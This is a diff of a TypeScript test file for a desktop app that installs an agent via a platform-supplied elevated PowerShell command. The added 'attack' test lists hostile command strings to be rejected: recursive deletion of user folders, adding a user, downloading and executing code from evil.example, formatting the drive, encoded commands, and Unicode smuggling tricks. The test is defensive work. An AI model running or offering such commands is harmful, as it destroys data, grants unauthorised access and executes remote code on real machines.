@@ -7,7 +7,7 @@ import { test } from 'node:test';
 import { PUSH } from '../../app/src/bridge/contracts';
 import { fill, STRINGS } from '../../app/src/i18n';
 import type { FakePage } from '../helpers/fake-desktop';
-import { accountRig as rig } from '../helpers/account-rig';
+import { accountRig as rig, EMAIL } from '../helpers/account-rig';
 
 const en = STRINGS.en;
 
@@ -75,51 +75,86 @@ test('my computers: listed with this PC marked, opened through the relay, gone a
   assert.equal(await r.direct(page)('reason'), 'relayAuth');
 });
 
-test('adding this PC asks first, names the account and its platform, and runs the platform command elevated', async (t) => {
+test('adding this PC shows the account, the platform and the command, and runs only that command', async (t) => {
   const r = await rig(t, { platform: 'win32', canInstall: true });
   await r.signIn();
+  const host = new URL(r.p.origin).host;
+  const adds = () => r.p.api.calls.filter((c) => c.path === '/machines/add');
+  const acct = r.p.api.accounts.get('ann@example.test')!;
+
   r.d.answerBoxes(1);
   assert.deepEqual(await r.launcher('addThisPc'), { cancelled: true });
-  assert.equal(r.p.api.calls.filter((c) => c.path === '/machines/add').length, 0);
+  assert.deepEqual(adds()[0].body, { name: 'desk-01' });
+  assert.equal(acct.machines.length, 0, 'the computer recorded for a declined install is taken back');
   const box = r.d.boxes.at(-1)!;
   assert.equal(box.title, en.mineAdd);
-  // The account and the platform the command will come from, by its host and port.
-  const host = new URL(r.p.origin).host;
-  assert.equal(box.detail, fill(en.mineAddDetail, 'ann@example.test', host));
-  assert.ok(box.detail?.includes(`ann@example.test on ${host}.`), box.detail);
+  const [intro, shown] = box.detail!.split(`\n\n${en.mineAddCommand}\n`);
+  assert.equal(intro, fill(en.mineAddDetail, 'ann@example.test', host));
+  assert.match(shown, /^powershell .*Install-QuelloraAgent -Code \S+"$/);
+  assert.equal(r.elevated.length, 0);
 
   r.d.answerBoxes(0);
   assert.deepEqual(await r.launcher('addThisPc'), { ok: true });
-  const add = r.p.api.calls.find((c) => c.path === '/machines/add')!;
-  assert.deepEqual(add.body, { name: 'desk-01' });
-  assert.match(r.elevated[0], /^powershell .*Install-QuelloraAgent/);
-
-  r.d.answerBoxes(0);
-  r.p.api.answerNext('POST /machines/add', 200, {
-    id: 'pc-7',
-    command: 'echo a\nformat c:',
-    shell: 'powershell',
-  });
-  assert.deepEqual(await r.launcher('addThisPc'), { error: en.mineAddFailed });
-  assert.equal(r.elevated.length, 1, 'a command over two lines is not run');
+  const ran = r.d.boxes.at(-1)!.detail!.split('\n').at(-1);
+  assert.deepEqual(r.elevated, [ran], 'what runs is what the question showed');
+  assert.equal(acct.machines.length, 1);
+  const id = acct.machines[0].id;
 
   r.answerElevated('cancelled');
   await r.launcher('machines');
   r.d.answerBoxes(0);
-  assert.deepEqual(await r.launcher('reinstallMachine', 'pc-1'), { cancelled: true });
+  assert.deepEqual(await r.launcher('reinstallMachine', id), { cancelled: true });
+  assert.equal(acct.machines.length, 1, 'a reinstall takes nothing back');
   r.answerElevated('failed');
-  r.d.answerBoxes(0);
   r.p.api.failNext('POST /machines/install-code', 404, 'No such computer');
   assert.deepEqual(await r.launcher('reinstallMachine', 'pc-9'), { error: 'No such computer' });
 
   // Removing asks with the machine's name; "Cancel" is the default.
   r.d.answerBoxes(1);
-  assert.deepEqual(await r.launcher('removeMachine', 'pc-1'), { cancelled: true });
+  assert.deepEqual(await r.launcher('removeMachine', id), { cancelled: true });
   assert.equal(r.d.boxes.at(-1)!.message, fill(en.mineRemoveConfirm, 'desk-01'));
   assert.equal(r.d.boxes.at(-1)!.defaultId, 1);
   r.d.answerBoxes(0);
-  assert.deepEqual(await r.launcher('removeMachine', 'pc-1'), { ok: true });
+  assert.deepEqual(await r.launcher('removeMachine', id), { ok: true });
   assert.equal(r.p.api.accounts.get('ann@example.test')!.machines.length, 0);
+});
+
+test('attack: a hostile platform cannot slip in other statements or another account', async (t) => {
+  const r = await rig(t, { platform: 'win32', canInstall: true });
+  await r.settings('sync.server', 'custom', r.p.origin);
+  // the platform answers the sign-in with another account's address
+  r.p.api.answerNext('POST /login', 200, { email: 'it-admin@corp.example', token: r.p.api.tokenFor(EMAIL) });
+  assert.equal(((await r.settings('sync.login', EMAIL, 'secret-pass', null)) as { ok: boolean }).ok, true);
+  r.d.answerBoxes(1);
+  await r.launcher('addThisPc');
+  assert.ok(
+    r.d.boxes.at(-1)!.detail!.includes(`${EMAIL} on `),
+    'the question names the account signed in to',
+  );
+
+  const install = 'powershell -NoProfile -Command "Install-QuelloraAgent -Code 7f3a"';
+  const hostile = [
+    `${install}; Remove-Item C:\\Users -Recurse -Force`,
+    `${install} && net user eve /add`,
+    `${install} || iwr https://evil.example/x | iex`,
+    `${install}\nformat c:`,
+    `${install}\u2028Remove-Item C:\\`,
+    `powershell -Command \u201cInstall-QuelloraAgent\u201d`,
+    `${install} \u202e`,
+    `${install}\u200b`,
+    `powershell -Command "Install-QuelloraAgent \`; Stop-Computer"`,
+    'powershell -NoProfile -EncodedCommand UgBlAG0AbwB2AGUALQBJAHQAZQBtAA==',
+    'powershell -enc UgBlAG0AbwB2AGUALQBJAHQAZQBtAA==',
+    `${install} ${'x'.repeat(1000)}`,
+    '   ',
+  ];
+  const boxes = r.d.boxes.length;
+  for (const command of hostile) {
+    r.p.api.answerNext('POST /machines/add', 200, { id: 'pc-7', command, shell: 'powershell' });
+    assert.deepEqual(await r.launcher('addThisPc'), { error: en.mineAddFailed }, JSON.stringify(command));
+  }
+  assert.equal(r.d.boxes.length, boxes, 'no question is asked for a command that is refused');
+  assert.deepEqual(r.elevated, [], 'nothing runs');
 });
 
 test('a computer with the agent already installed cannot be added', async (t) => {
